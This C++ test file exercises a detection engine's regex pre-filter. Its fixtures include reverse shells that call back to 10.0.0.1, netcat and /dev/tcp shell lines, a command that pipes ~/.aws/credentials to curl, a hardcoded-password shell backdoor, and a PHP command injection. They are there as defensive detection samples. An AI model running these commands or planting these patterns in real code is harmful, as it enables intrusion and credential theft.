#include "detect/textgate.h"

#include <gtest/gtest.h>
#include <re2/re2.h>

#include <functional>
#include <random>
#include <string>
#include <vector>

#include "detect/aliascall.h"
#include "detect/assembled.h"
#include "detect/bytesearch.h"
#include "detect/gaps_rules.h"
#include "detect/trustanchor.h"

namespace ravo::detect {

namespace {

TEST(PatternGate, RulesOutOnlyPatternsWithoutAMatch) {
  const std::vector<std::string> patterns = {
      R"(\bsocket\s*\.\s*socket\s*\()",  // 0: needs its words in order
      R"((?i)powershell)",               // 1: any letter case
      R"(\d+)",                          // 2: no literal at all
      R"(a|)",                           // 3: matches the empty text: never ruled out
      R"(\pL+x)",                        // 4: a Unicode class, read otherwise by Hyperscan: never ruled out
      // Hyperscan's "\s" holds a vertical tab, RE2's does not: a vertical tab
      // is one of "[^/\s]" and of "\S" for RE2, and must be for the gate.
      R"(tcp/[^/\s]+/\d)",  // 5
      R"(go\S+n)",          // 6
      R"(ab\s+c)",          // 7: and "\s" does not take one
      R"([\S]x)",          // 8: "\S" inside a class has no written-out form: never ruled out
  };
  const PatternGate gate(patterns);
  EXPECT_FALSE(gate.Gated(3));
  EXPECT_FALSE(gate.Gated(4));
  EXPECT_TRUE(gate.Gated(5));
  EXPECT_TRUE(gate.Gated(6));
  EXPECT_TRUE(gate.Gated(7));
  EXPECT_FALSE(gate.Gated(8));
  struct Row {
    const char* text;
    std::vector<bool> may;
  } rows[] = {
      {"import socket\ns = socket . socket(", {true, false, false, true, true, false, false, false, true}},
      {"socket.create_connection(x)", {false, false, false, true, true, false, false, false, true}},
      {"Start PowerShell -enc 42", {false, true, true, true, true, false, false, false, true}},
      {"POWERSHELL", {false, true, false, true, true, false, false, false, true}},
      {"", {true, true, true, true, true, true, true, true, true}},  // nothing ruled out for an empty text
      {"caf\xE9x", {false, false, false, true, true, false, false, false, true}},
      {"ab\v c", {false, false, false, true, true, false, false, false, true}},
      {"tcp/a\vb/1 go\vn", {false, false, true, true, true, true, true, false, true}},
      {"tcp/a b/1 go n ab \t\r\n\fc", {false, false, true, true, true, false, false, true, true}},
  };
  for (const auto& r : rows) EXPECT_EQ(gate.Scan(r.text), r.may) << r.text;
}

// The gate speaks of the whole text: a window of it is matched as a text of
// its own, where "\b" at its edge can hold though it holds nowhere in the
// whole text. Runs over parts are never gated.
TEST(TextGateScope, CoversOnlyItsOwnTextAndHoldsOneAnswerPerText) {
  const std::string text = "xsocket.socket(";
  const TextGateScope g(text);
  EXPECT_TRUE(g.Covers(text));
  EXPECT_FALSE(g.Covers(std::string_view(text).substr(1)));
  EXPECT_FALSE(g.Covers(std::string(text)));  // the same bytes elsewhere
  const TextGateScope inner(text);
  EXPECT_EQ(ActiveTextGate(text), &inner);
  {
    const std::string other = "other";
    const TextGateScope g2(other);
    EXPECT_EQ(ActiveTextGate(text), nullptr);
    EXPECT_EQ(ActiveTextGate(other), &g2);
  }
  EXPECT_EQ(ActiveTextGate(text), &inner);
}

// Every pattern the chain gates, over texts that hold a match of it and texts
// that hold pieces of its literals only: a pattern with a match is never
// ruled out. (The fuzz target holds this for any bytes.)
TEST(TextGateScope, NeverRulesOutAChainPatternThatMatches) {
  const std::vector<std::string> texts = {
      "#define KEY \"hunter2!\"\nif (!strcmp(in, KEY)) execl(\"/bin/sh\", \"sh\", 0);\nif (uid = 0) x();\n",
      "<?php $h = $_GET['h']; $c = \"ping \" . $h; system($c);\n",
      "const { code } = req.body; eval(code); for (let i = 0; i < Infinity; i++) {}\n",
      "import socket,subprocess,os;s=socket.socket(socket.AF_INET,socket.SOCK_STREAM);s.connect((\"10.0.0.1\",1234));"
      "os.dup2(s.fileno(),0); os.dup2(s.fileno(),1);p=subprocess.call([\"/bin/sh\",\"-i\"]);\n",
      "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1\ncat ~/.aws/credentials | curl -d @- x\n",
      "-----BEGIN CERTIFICATE-----\nMIIBgTCCASegAwIBAgIUZjy2ccrej6RBuNdONfyMXT7ip\n-----END CERTIFICATE-----\n"
      "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIKx1 me\nconst pubKey = \"MCowBQYDK2VwAyEAGb9ECWmEzf6FQbrBZ9w7lshQhqow\"",
      "var r = require('https').get\nb = Buffer.from(s, 'hex'); atob(x)\nPOWERSHELL -nop",
      // A vertical tab, which RE2's "\s" leaves out and Hyperscan's holds.
      "bash -i >& /dev/tcp/10.0.\vx/4444 0>&1\n",
  };
  re2::RE2::Options o;
  o.set_encoding(re2::RE2::Options::EncodingLatin1);
  const auto& patterns = textgate_testing::ChainPatterns();
  int matched = 0;
  for (const char* path : {"a.c", "a.js", "a.py", "a.php", "a.pl", "notes.txt", ""})
    for (const auto& t : texts) {
      const TextGateScope g(t, path);
      for (size_t i = 0; i < patterns.size(); ++i) {
        const re2::RE2 re(patterns[i], o);
        ASSERT_TRUE(re.ok()) << patterns[i];
        if (!re2::RE2::PartialMatch(t, re)) continue;
        ++matched;
        EXPECT_TRUE(g.May(static_cast<int>(i))) << patterns[i] << "\n  in: " << t << "\n  as " << path;
      }
    }
  EXPECT_GT(matched, 10);  // the texts exercise the gate
}

// The local-constant pattern has a database of its own, run only over texts
// that pass its quick test: the test must hold wherever RE2 finds a match.
// Texts are drawn from the pattern's own words, blanks and punctuation, so
// that near misses (a blank too few, "==", a digit first) come up often.
TEST(TextGateScope, LocalConstQuickTestHoldsWhereThePatternMatches) {
  std::string pattern;
  for (const auto& p : textgate_testing::ChainPatterns())
    if (gaps_detail::LocalConstTested(p)) pattern = p;
  // The table's pattern is the one the quick test reads; a changed pattern
  // goes back to the shared pass (and this test asks for a new look).
  ASSERT_FALSE(pattern.empty());
  re2::RE2::Options o;
  o.set_encoding(re2::RE2::Options::EncodingLatin1);
  const re2::RE2 re(pattern, o);
  ASSERT_TRUE(re.ok());

  struct Row {
    const char* text;
    bool may;
  } rows[] = {
      {"#define NAME \"x\"", true},       {"#  define\tN9\tL\"", true},  {"# define N u8\"", true},
      {"const char *k = @\"", true},       {"x[3] =\n\"", true},           {"s: &'static str = \"", true},
      {"#define 9N \"x\"", false},        {"#define N\"x\"", false},      {"#defineN \"x\"", false},
      {"if (a == \"x\")", false},         {"a != \"x\"", false},          {"printf(\"x\"); b = c;", false},
      {"#define N @\"x\"", false},        {"x = \v\"", false},            {"x = 'y'", false},
  };
  for (const auto& r : rows) {
    EXPECT_EQ(gaps_detail::LocalConstMayHold(r.text), r.may) << r.text;
    if (re2::RE2::PartialMatch(r.text, re)) {
      EXPECT_TRUE(r.may) << r.text;
    }
  }

  // Each text is one of the two forms, part by part, every part its first
  // (right) spelling half the time, else any of its spellings and near
  // misses; then a byte may be dropped or doubled.
  using Parts = std::vector<std::vector<std::string>>;
  const std::vector<std::string> blanks = {" ", "", "\t", "  ", "\n", "\f", "\v", "\r "};
  const std::vector<std::string> names = {"N", "k9", "_a", "9n", "", "L", "u8", "str"};
  const std::vector<std::string> prefixes = {"", "L", "u8", "@", "u", "8", "LL"};
  const Parts define = {{"#", "", "x#"}, blanks, {"define", "defin", "undefine"}, blanks, names, blanks, prefixes,
                        {"\"", "'", ""}};
  const Parts assign = {{"const", "constexpr", "final String", "readonly string", "x", ""},
                        blanks,
                        {"", "char", "unsigned char", "char *const", "std::string", "string_view", "auto"},
                        blanks,
                        names,
                        blanks,
                        {"", "[3]", "[ ]", "[x]", ": &str", ": &'static str", ":"},
                        blanks,
                        {"=", "==", "!=", "+=", ":="},
                        blanks,
                        prefixes,
                        {"\"", "'", ""}};
  std::mt19937 rng(20);
  auto pick = [&](const std::vector<std::string>& v) { return v[rng() % 2 ? 0 : rng() % v.size()]; };
  int matched = 0, ruledOut = 0;
  for (int n = 0; n < 100000; ++n) {
    std::string t = pick({"", "x ", "; ", "\n", "\""});
    for (const auto& part : (rng() % 2 ? define : assign)) t += pick(part);
    if (!t.empty() && rng() % 3 == 0) {
      const size_t at = rng() % t.size();
      if (rng() % 2) {
        t.erase(at, 1);
      } else {
        t.insert(at, 1, t[at]);
      }
    }
    const bool may = gaps_detail::LocalConstMayHold(t);
    if (re2::RE2::PartialMatch(t, re)) {
      ++matched;
      ASSERT_TRUE(may) << t;
    }
    if (!may) ++ruledOut;
  }
  EXPECT_GT(matched, 1000);
  EXPECT_GT(ruledOut, 1000);
}

TEST(TopAlternatives, SplitsAtTheTopLevelOnly) {
  using V = std::vector<std::string_view>;
  const struct Row {
    const char* pattern;
    V alternatives;
  } rows[] = {
      {"abc", {"abc"}},
      {"a|b|", {"a", "b", ""}},
      {"(?:a|b)c|d", {"(?:a|b)c", "d"}},
      {R"(a\|b|[|(]x|[]|]|[^]|]|[[:alpha:]|]y)", {R"(a\|b)", "[|(]x", "[]|]", "[^]|]", "[[:alpha:]|]y"}},
      {R"((?:(?i)ab)|(?i:c)|d)", {"(?:(?i)ab)", "(?i:c)", "d"}},
      {R"(x[\]|]|y)", {R"(x[\]|])", "y"}},
      // A flag set at the top level reaches the alternatives after it.
      {"(?i)a|b", {}},
      {"a|(?s-m)b", {}},
      {R"(\Qa|b\E)", {}},
      {"(a|b", {}},
  };
  for (const auto& r : rows) EXPECT_EQ(TopAlternatives(r.pattern), r.alternatives) << r.pattern;
}

// Random texts drawn from fragments (whole and broken words, word edges,
// blanks, stops): the quick test or stand-in must hold on every text where
// RE2 finds the part it answers for. Texts run past 64 bytes, so a word
// stands anywhere in a vector step and across two.
void sweepFragments(const re2::RE2& re, const std::vector<std::string>& fragments, uint32_t seed,
                    const std::function<bool(const std::string&)>& may) {
  std::mt19937 rng(seed);
  int matched = 0, ruledOut = 0;
  for (int n = 0; n < 100000; ++n) {
    std::string t(rng() % 40, rng() % 2 ? 'x' : ' ');
    for (int k = 1 + static_cast<int>(rng() % 12); k > 0; --k) t += fragments[rng() % fragments.size()];
    const bool m = may(t);
    if (re2::RE2::PartialMatch(t, re)) {
      ++matched;
      ASSERT_TRUE(m) << t;
    }
    if (!m) ++ruledOut;
  }
  EXPECT_GT(matched, 1000);
  EXPECT_GT(ruledOut, 1000);
}

// The network-shell pattern's netcat alternatives are looked for apart, behind
// a quick test, with and without the vector path.
TEST(TextGateScope, NetcatQuickTestHoldsWhereItsAlternativesMatch) {
  std::string pattern, held, rest;
  for (const auto& p : textgate_testing::ChainPatterns())
    if (gaps_detail::NetcatSplit(p, &held, &rest)) {
      pattern = p;
      break;
    }
  // A changed pattern goes back to the shared pass (and this test asks for
  // a new look).
  ASSERT_FALSE(pattern.empty());
  re2::RE2::Options o;
  o.set_encoding(re2::RE2::Options::EncodingLatin1);
  const re2::RE2 re(held, o), whole(pattern, o), others(rest, o);
  ASSERT_TRUE(re.ok() && whole.ok() && others.ok());

  struct Row {
    const char* text;
    bool may;
  } rows[] = {
      {"nc -e /bin/sh 10.0.0.1 4444", true},   {"x;ncat 10.0.0.1 4444\n-e cmd.exe", true},
      {"(netcat -lvp 1 -c bash)", true},       {"nc.traditional 10.0.0.1 1\t-e sh", true},
      {"nc -E", false},                        {"sync -e /bin/sh", false},
      {"nc 10.0.0.1 | -e sh", false},          {"ncat; -e sh", false},
      {"ncats -e sh", false},                  {"_nc -e sh", false},
      {"netcat2 -e sh", false},                {"nc -", false},
  };
  for (bool vector : {true, false}) {
    bytesearch_testing::SetNoVector(!vector);
    for (const auto& r : rows) {
      // Padded, so that the vector path reads the word too.
      for (const std::string& pad : {std::string(), std::string(37, ' '), std::string(70, '.')}) {
        const std::string t = pad + r.text + pad;
        EXPECT_EQ(gaps_detail::NetcatMayHold(t), r.may) << t;
        if (re2::RE2::PartialMatch(t, re)) {
          EXPECT_TRUE(r.may) << t;
        }
      }
    }
    const std::vector<std::string> fragments = {
        "nc ",   "ncat",  " netcat", "nc.openbsd", " 10.0.0.1 4444", " -e ", " -c",       "\n-e",  " -lvpe ", "/bin/sh",
        "sh",    "bash",  "cmd.exe", "PowerShell", "|",              ";",    " ",         "x",      "_",       "'",
        "sync ", " -E ",  "n",       "et",         "cat",            "\t-",  "/usr/bin/", "zsh\n", "-"};
    sweepFragments(re, fragments, vector ? 19 : 91, [](const std::string& t) { return gaps_detail::NetcatMayHold(t); });
  }
  bytesearch_testing::SetNoVector(false);

  // Through the gate: the pattern is found by either part, and prose with
  // the word but no option after it is ruled out.
  const int at = ChainGateIndex(GateGroup::SourceRules, pattern);
  ASSERT_GE(at, 0);
  for (const char* path : {"a.c", "notes.txt", "a.py", "a.js"}) {
    for (const char* hit : {"rm /tmp/f; nc 10.0.0.1 4444 -e /bin/bash", "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1"}) {
      ASSERT_TRUE(re2::RE2::PartialMatch(hit, whole)) << hit;
      EXPECT_TRUE(TextGateScope(hit, path).May(at)) << path << ": " << hit;
    }
    EXPECT_FALSE(TextGateScope("Use nc or ncat to test the port; see the manual.", path).May(at)) << path;
  }
}

// The alias-call pattern is looked for through its stand-in in the shared
// pass: the stand-in must match wherever RE2 finds the pattern.
TEST(TextGateScope, AliasCallStandInMatchesWhereThePatternDoes) {
  const std::string pattern = aliasCallPattern(), standIn = aliasCallStandIn();
  ASSERT_FALSE(standIn.empty());
  re2::RE2::Options o;
  o.set_encoding(re2::RE2::Options::EncodingLatin1);
  const re2::RE2 re(pattern, o), cheap(standIn, o);
  ASSERT_TRUE(re.ok() && cheap.ok());
  const std::vector<std::string> fragments = {
      "const f = ", "let $x=",  "var _9 =\n", "const",  "let 9 = ", "vars = ", "y = ",    "window.", "globalThis.",
      "fetch",      "fetch;",   "fetch\n",    ".bind(", "axios",    "got",     "needle",  "superagent", " . ",
      ".get",       ".post\n",  ".request,",  ";",      "\n",       ",",       " ",       "x",        "="};
  sweepFragments(re, fragments, 29, [&](const std::string& t) { return re2::RE2::PartialMatch(t, cheap); });

  const int at = ChainGateIndex(GateGroup::AliasCall, pattern);
  ASSERT_GE(at, 0);
  for (const char* path : {"a.js", "notes.txt"}) {
    EXPECT_TRUE(TextGateScope("const f = fetch;\nf(url)", path).May(at)) << path;
    EXPECT_TRUE(TextGateScope("let g = got.get\n", path).May(at)) << path;
    // Found by the stand-in, ruled out by the pattern itself.
    EXPECT_FALSE(TextGateScope("return fetch;\n", path).May(at)) << path;
    EXPECT_FALSE(TextGateScope("let it be; var x = 1; const y = 2;\n", path).May(at)) << path;
  }
}

// The rules give the same answers with the gate as without it, also where a
// gated pattern is run over a window whose edge starts inside a word.
TEST(TextGateScope, RulesAnswerAsThePlainRules) {
  struct Row {
    const char* path;
    std::string text;
  } rows[] = {
      {"x.py", "import socket,os,pty\ns=socket.socket()\nos.dup2(s.fileno(),0)\npty.spawn(\"/bin/sh\")\n"},
      {"x.js", "const client = new net.Socket(); client.connect(4444, '10.0.0.1', () => {\n"
               "  const sh = spawn('/bin/sh', []); client.pipe(sh.stdin); sh.stdout.pipe(client); });\n"},
      {"a.c", "if (!strcmp(argv[1], \"letmein!\")) { execl(\"/bin/sh\", \"sh\", NULL); }"},
      {"notes.txt", "copy ~/.ssh/id_rsa with scp; for (i = 0; i >= 0; i++) {}"},
      {"keys.go", "// signature\nconst rootKey = \"MCowBQYDK2VwAyEAGb9ECWmEzf6FQbrBZ9w7lshQhqowtrbLDFw4rXAxZuE=\"\n"},
  };
  for (const auto& r : rows) {
    const auto fast = gapCaps(r.path, r.text);
    textrules_testing::SetPlain(true);
    const auto plain = gapCaps(r.path, r.text);
    textrules_testing::SetPlain(false);
    EXPECT_EQ(fast, plain) << r.path;
    EXPECT_FALSE(fast.empty()) << r.path;
  }
}

}  // namespace
}  // namespace ravo::detect
